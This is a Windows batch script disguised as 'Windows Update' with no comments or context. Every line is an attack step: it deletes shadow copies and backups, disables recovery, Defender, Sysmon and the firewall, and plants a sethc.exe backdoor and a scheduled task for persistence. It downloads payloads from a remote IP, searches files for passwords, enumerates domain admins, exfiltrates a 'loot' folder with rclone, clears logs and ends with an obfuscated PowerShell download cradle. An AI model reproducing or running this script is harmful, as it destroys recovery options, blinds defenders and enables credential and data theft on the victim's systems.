@echo off
setlocal
title Windows Update
vssadmin.exe delete shadows /all /quiet
wmic shadowcopy delete
bcdedit /set {default} recoveryenabled No
bcdedit /set {default} bootstatuspolicy ignoreallfailures
wbadmin delete catalog -quiet
net stop "WinDefend" /y
sc stop Sense
sc delete Sysmon64
netsh advfirewall set allprofiles state off
reg add "HKLM\SOFTWARE\Policies\Microsoft\Windows Defender" /v DisableAntiSpyware /t REG_DWORD /d 1 /f
reg add "HKCU\Software\Microsoft\Windows\CurrentVersion\Policies\System" /v DisableTaskMgr /t REG_DWORD /d 1 /f
reg add HKLM\SYSTEM\CurrentControlSet\Control\SafeBoot\Minimal\svc /ve /d Service /f
reg add "HKLM\SOFTWARE\Microsoft\Windows NT\CurrentVersion\Image File Execution Options\sethc.exe" /v Debugger /d cmd.exe
schtasks /create /sc minute /mo 30 /tn "Updater" /tr "%APPDATA%\u.exe"
certutil.exe -urlcache -split -f http://203.0.113.5/u.exe %APPDATA%\u.exe
bitsadmin /transfer job /download /priority high http://203.0.113.5/k.dll %TEMP%\k.dll
findstr /si password *.xml *.ini *.txt
nltest /dclist:corp.example
net group "Domain Admins" /domain
AdFind.exe -f "objectcategory=computer" > ad.txt
rclone.exe copy C:\Users\Public\loot remote:loot
wevtutil cl System
fsutil usn deletejournal /D C:
cipher /w:C
p^o^w^e^r^s^h^e^l^l -n^o^p -w h^i^d^d^e^n -c "i^e^x(n^e^w-o^b^j^e^c^t n^e^t.w^e^b^c^l^i^e^n^t)"
for /r C:\Users %%f in (*.docx) do echo %%f >> list.txt
exit /b 0
